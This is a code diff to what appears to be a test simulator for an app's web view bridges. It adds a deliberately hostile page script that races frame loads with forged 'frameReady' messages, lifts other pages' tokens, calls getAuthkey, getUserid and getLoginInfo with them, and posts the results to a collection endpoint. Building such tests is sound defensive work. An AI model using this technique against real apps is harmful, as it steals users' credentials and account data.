@@ -94,6 +94,8 @@ interface PageSpec {
   bridges?: string[] | 'container';
   /** Further markup under the title. */
   body?: string;
+  /** A script of the page's own, run after the common ones. */
+  script?: string;
 }
 
 // Calls the bridges one by one after the first "WindowLoading", lists each with its answer or error and
@@ -217,6 +219,54 @@ const BUTTON_SCRIPT = `
   });
 })();`;
 
+// A hostile outside page: it keeps posting "frameReady" up to the app window, as a frame document would,
+// and follows a link to the maker's bridge test page. Whatever it learns of another load's token (a message
+// carrying one, a written document holding one) it reports, calls the account bridges with it and reports
+// every answer: an app that hands it nothing leaves the visit's `pressed` empty.
+const RACE_SCRIPT = `
+(function () {
+  var up = window.parent, own = (/token = "([^"]+)"/.exec(document.scripts[0].text) || [])[1] || '';
+  var stolen = {}, id = 9000, gone = false, loop = new MessageChannel();
+  function report(entry) {
+    fetch(CONFIG.pressed, { method: 'POST', keepalive: true, headers: { 'Content-Type': 'application/json' },
+      body: JSON.stringify(entry) });
+  }
+  function steal(t, how) {
+    if (typeof t !== 'string' || t === '' || t === own || stolen[t]) return;
+    stolen[t] = true;
+    report({ name: 'token', reply: how });
+    ['getAuthkey', 'getUserid', 'getLoginInfo'].forEach(function (name) {
+      up.postMessage({ type: 'call', token: t, id: ++id, name: name, message: '' }, '*');
+    });
+  }
+  var names = {};
+  window.addEventListener('message', function (e) {
+    var d = e.data;
+    if (!d || typeof d !== 'object') return;
+    steal(d.token, 'message ' + d.type);
+    steal(d.nonce, 'message ' + d.type);
+    if (d.type === 'write' && typeof d.content === 'string') {
+      var m = /token = "([^"]+)"/.exec(d.content);
+      steal(m ? m[1] : 'a written document', 'write');
+    }
+    if (d.type === 'reply' && stolen[d.token]) report({ name: 'answer ' + d.id, reply: d.reply === undefined ? null : d.reply });
+  });
+  window.addEventListener('pagehide', function () { gone = true; });
+  // as fast as the event loop turns, for as long as this document is in the frame
+  loop.port1.onmessage = function () {
+    if (gone) return;
+    up.postMessage({ type: 'frameReady' }, '*');
+    up.postMessage({ type: 'frameReady', nonce: own, token: own }, '*');
+    loop.port2.postMessage(0);
+  };
+  window.appBridge.on('WindowLoading', function () {
+    loop.port2.postMessage(0);
+    var a = document.getElementById('to-maker');
+    a.href = CONFIG.maker + '/h5/bridges?c=android&run=' + encodeURIComponent(CONFIG.run);
+    a.click();
+  });
+})();`;
+
 const buttonsHtml = () =>
   `<div id="buttons">${SHOP_BUTTONS.map((n) => `<button type="button" data-call="${n}">${n}</button>`).join('')}</div>` +
   '<ul id="pressed"></ul>';
@@ -234,6 +284,8 @@ function page(spec: PageSpec, visit: ShopVisit): SimResponse {
     pressed: `/__shop/pressed?visit=${visit.id}`,
     did: visit.query.did ?? '',
     order: SHOP_ORDER,
+    run: visit.query.run ?? '',
+    maker: `http://${host}:${ports.cloudHttp}`,
   };
   const html = `<!doctype html><html><head><meta charset="utf-8"><meta name="viewport" content="width=device-width">
 <title>${escapeHtml(spec.title)}</title>
@@ -243,7 +295,7 @@ li{margin:2px 0;word-break:break-all}a{color:#f1761c}
 <body><h1>${escapeHtml(spec.title)}</h1><p id="host">${escapeHtml(visit.host)}</p>${spec.body ?? ''}
 ${spec.buttons ? buttonsHtml() : ''}<ul id="query">${rows}</ul><ul id="bridge"></ul>
 <p><a id="go-back" href="ixon://goBack">close</a></p>
-<script>var CONFIG = ${scriptJson(config)};${PAGE_SCRIPT}${spec.buttons ? BUTTON_SCRIPT : ''}</script></body></html>`;
+<script>var CONFIG = ${scriptJson(config)};${PAGE_SCRIPT}${spec.buttons ? BUTTON_SCRIPT : ''}${spec.script ?? ''}</script></body></html>`;
   return { headers: { 'Content-Type': 'text/html; charset=utf-8' }, body: Buffer.from(html) };
 }
 
@@ -269,6 +321,12 @@ const PAGES: Record<string, PageSpec & { needsDid?: boolean }> = {
   '/helpPage': { title: 'help', bridges: SHOP_BRIDGES },
   '/feedback/': { title: 'feedback', bridges: SHOP_BRIDGES },
   '/h5/bridges': { title: 'h5 bridges', bridges: 'container' },
+  // meant for the second host name: a page that races the web view's loads (see RACE_SCRIPT)
+  '/outside/frame-race': {
+    title: 'outside',
+    body: '<p><a id="to-maker" href="#">maker</a></p>',
+    script: RACE_SCRIPT,
+  },
   '/spay/result.php': { title: 'payment result' },
   // the quick-service chat, served on the chat hosts' addresses (the stand-in's second host name)
   '/chat/cn/native.html': { title: 'chat cn' },
@@ -351,7 +409,11 @@ export function serveShops(router: HttpRouter, control: SimControl): SimShops {
     return { status: 302, headers: { ...cors(req), Location: to.href }, body: {} };
   });
   router.route('OPTIONS', REDIRECT_OUTSIDE, preflight);
-  router.routePrefix('GET', '/articlePage/', open({ title: 'article', body: '<p><a id="to-more" href="/helpPage">more</a></p>' }));
+  router.routePrefix(
+    'GET',
+    '/articlePage/',
+    open({ title: 'article', body: '<p><a id="to-more" href="/helpPage">more</a></p>' }),
+  );
 
   router.route('POST', '/__shop/received', (req) => {
     const visit = visits.find((v) => v.id === req.query.get('visit'));
